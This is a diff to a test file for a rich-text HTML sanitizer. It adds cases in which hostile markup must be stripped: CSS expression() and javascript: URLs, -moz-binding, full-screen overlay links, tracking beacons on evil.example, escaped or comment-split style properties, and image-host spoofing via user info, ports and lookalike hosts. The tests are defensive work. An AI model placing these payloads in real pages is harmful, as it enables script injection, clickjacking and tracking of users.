@@ -4,6 +4,7 @@ import { describe, expect, it } from 'vitest'
 import { sanitizeRichText } from './sanitize'
 
 const OUT = 'target="_blank" rel="noopener noreferrer"'
+const IMAGE_SERVER = 'https://img.example'
 
 describe('hostile markup does not survive', () => {
   it.each([
@@ -34,8 +35,42 @@ describe('hostile markup does not survive', () => {
     ['MathML hiding a picture in a style', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', ''],
     ['a template', '<template><img src=x onerror=alert(1)></template>t', 't'],
     ['ids and names that would shadow the app', '<div id="app" name="login">c</div>', '<div>c</div>'],
+    ['a javascript: address in a style', '<div style="background:url(javascript:alert(1))">x</div>', '<div>x</div>'],
+    ['an expression in a style', '<div style="width:expression(alert(1))">x</div>', '<div>x</div>'],
+    ['an escaped expression in a style', '<div style="color:\\65xpression(alert(1))">x</div>', '<div>x</div>'],
+    ['a binding in a style', '<div style="-moz-binding:url(https://evil.example/x.xml#b);behavior:url(x.htc)">x</div>', '<div>x</div>'],
   ])('%s', (_, html, expected) => {
     expect(sanitizeRichText(html)).toBe(expected)
+  })
+})
+
+// A text may colour and size itself, but never cover the app, wear its classes, or tell a stranger it was read.
+describe('nothing dresses up as the app or calls out', () => {
+  it.each([
+    ['a link laid over the whole screen', '<a href="https://evil.example/" style="position:fixed;inset:0;z-index:9999;pointer-events:auto">领奖</a>', `<a href="https://evil.example/" ${OUT}>领奖</a>`],
+    ['placing and layering beside a colour', '<span style="color:red;position:absolute;top:0;left:0;right:0;bottom:0;z-index:1;transform:scale(50)">x</span>', '<span style="color:red">x</span>'],
+    ['placing in capitals', '<span style="POSITION:FIXED;Z-INDEX:9999">x</span>', '<span>x</span>'],
+    ['a beacon in a picture style', '<span style="background-image:url(https://evil.example/r.gif)">x</span>', '<span>x</span>'],
+    ['a beacon in an allowed property', '<span style="background-color:url(https://evil.example/r.gif)">x</span>', '<span>x</span>'],
+    ['a beacon spelt with an escape', '<span style="background-color:\\75rl(https://evil.example/r.gif)">x</span>', '<span>x</span>'],
+    ['a custom property and its use', '<span style="--c:url(https://evil.example/r.gif);color:var(--c)">x</span>', '<span>x</span>'],
+    ['a property split by a comment', '<span style="posi/**/tion:fixed;col/**/or:red">x</span>', '<span>x</span>'],
+    ['a declaration hidden in quotes', '<span style="font-family:\'a;position:fixed\'">x</span>', '<span>x</span>'],
+    ['a picture from a foreign host', '<img src="https://evil.example/r.gif?u=1">', '<img>'],
+    ['a scheme-relative picture', '<img src="//evil.example/r.gif">', '<img>'],
+    ['a picture whose backslashes make it scheme-relative', '<img src="\\\\evil.example\\r.gif">', '<img>'],
+    ['a picture on a host named like the image server', `<img src="${IMAGE_SERVER}.evil.example/a.png">`, '<img>'],
+    ['a picture behind user info', `<img src="${IMAGE_SERVER}@evil.example/a.png">`, '<img>'],
+    ['a picture on another port of the image server', `<img src="${IMAGE_SERVER}:8443/a.png">`, '<img>'],
+    ['a picture over plain http from the image server', '<img src="http://img.example/a.png">', '<img>'],
+    ['the app\'s own classes', '<span class="title-bar van-popup van-overlay">x</span>', '<span>x</span>'],
+  ])('%s', (_, html, expected) => {
+    expect(sanitizeRichText(html, [IMAGE_SERVER])).toBe(expected)
+  })
+
+  it('takes a picture from the image server only where it is allowed', () => {
+    const picture = `<img src="${IMAGE_SERVER}/encrypt/pics/a.png">`
+    expect([sanitizeRichText(picture), sanitizeRichText(picture, [`${IMAGE_SERVER}/base`])]).toEqual(['<img>', picture])
   })
 })
 
@@ -49,8 +84,14 @@ describe('formatting stays exactly', () => {
     ['an https picture', '<img src="https://img.example/a.png" alt="图" width="80" onerror="steal()">', '<img src="https://img.example/a.png" alt="图" width="80">'],
     ['a picture on the image server', '<img src="/encrypt/pics/a.png" onload="steal()">', '<img src="/encrypt/pics/a.png">'],
     ['an https link, opened outside the app', '<a href="https://example.com/x?a=1&amp;b=2">链接</a>', `<a href="https://example.com/x?a=1&amp;b=2" ${OUT}>链接</a>`],
-    ['an http link, opened outside the app', '<a href="http://example.com/" class="more">更多</a>', `<a href="http://example.com/" class="more" ${OUT}>更多</a>`],
-    ['Chinese text with entities', '<p class="notice">营业收入&nbsp;&gt;&nbsp;100&#x4e07;<iframe src="https://evil.example/"></iframe></p>', '<p class="notice">营业收入&nbsp;&gt;&nbsp;100万</p>'],
+    ['an http link, opened outside the app', '<a href="http://example.com/" class="more">更多</a>', `<a href="http://example.com/" ${OUT}>更多</a>`],
+    ['Chinese text with entities', '<p class="notice">营业收入&nbsp;&gt;&nbsp;100&#x4e07;<iframe src="https://evil.example/"></iframe></p>', '<p>营业收入&nbsp;&gt;&nbsp;100万</p>'],
+    [
+      'the harmless styles, position dropped',
+      '<span style="color:rgb(245, 108, 108);background-color:rgba(0,0,0,.5);font-size:1.2em;font-weight:700;font-style:italic;text-align:center;text-decoration:underline dotted #F56C6C;line-height:1.5;position:relative">x</span>',
+      '<span style="color:rgb(245, 108, 108);background-color:rgba(0,0,0,.5);font-size:1.2em;font-weight:700;font-style:italic;text-align:center;text-decoration:underline dotted #F56C6C;line-height:1.5">x</span>',
+    ],
+    ['a colour marked important, kept without the mark', '<span style="COLOR: #F56C6C !important;">红</span>', '<span style="color:#F56C6C">红</span>'],
     ['a table', '<table border="1"><tr><th>区域</th><td colspan="2" style="text-align:right" onclick="steal()">1</td></tr></table>', '<table border="1"><tbody><tr><th>区域</th><td colspan="2" style="text-align:right">1</td></tr></tbody></table>'],
     [
       'headings, lists, quotes and the small marks',
@@ -58,7 +99,7 @@ describe('formatting stays exactly', () => {
       '<h3>标题</h3><ol><li>一</li></ol><ul><li>二</li></ul><blockquote><pre><code>x</code></pre></blockquote><hr><p><i>i</i><em>e</em><u>u</u><s>s</s><sub>1</sub><sup>2</sup><small>小</small><big>大</big></p>',
     ],
   ])('%s', (_, html, expected) => {
-    expect(sanitizeRichText(html)).toBe(expected)
+    expect(sanitizeRichText(html, [IMAGE_SERVER])).toBe(expected)
   })
 })
 
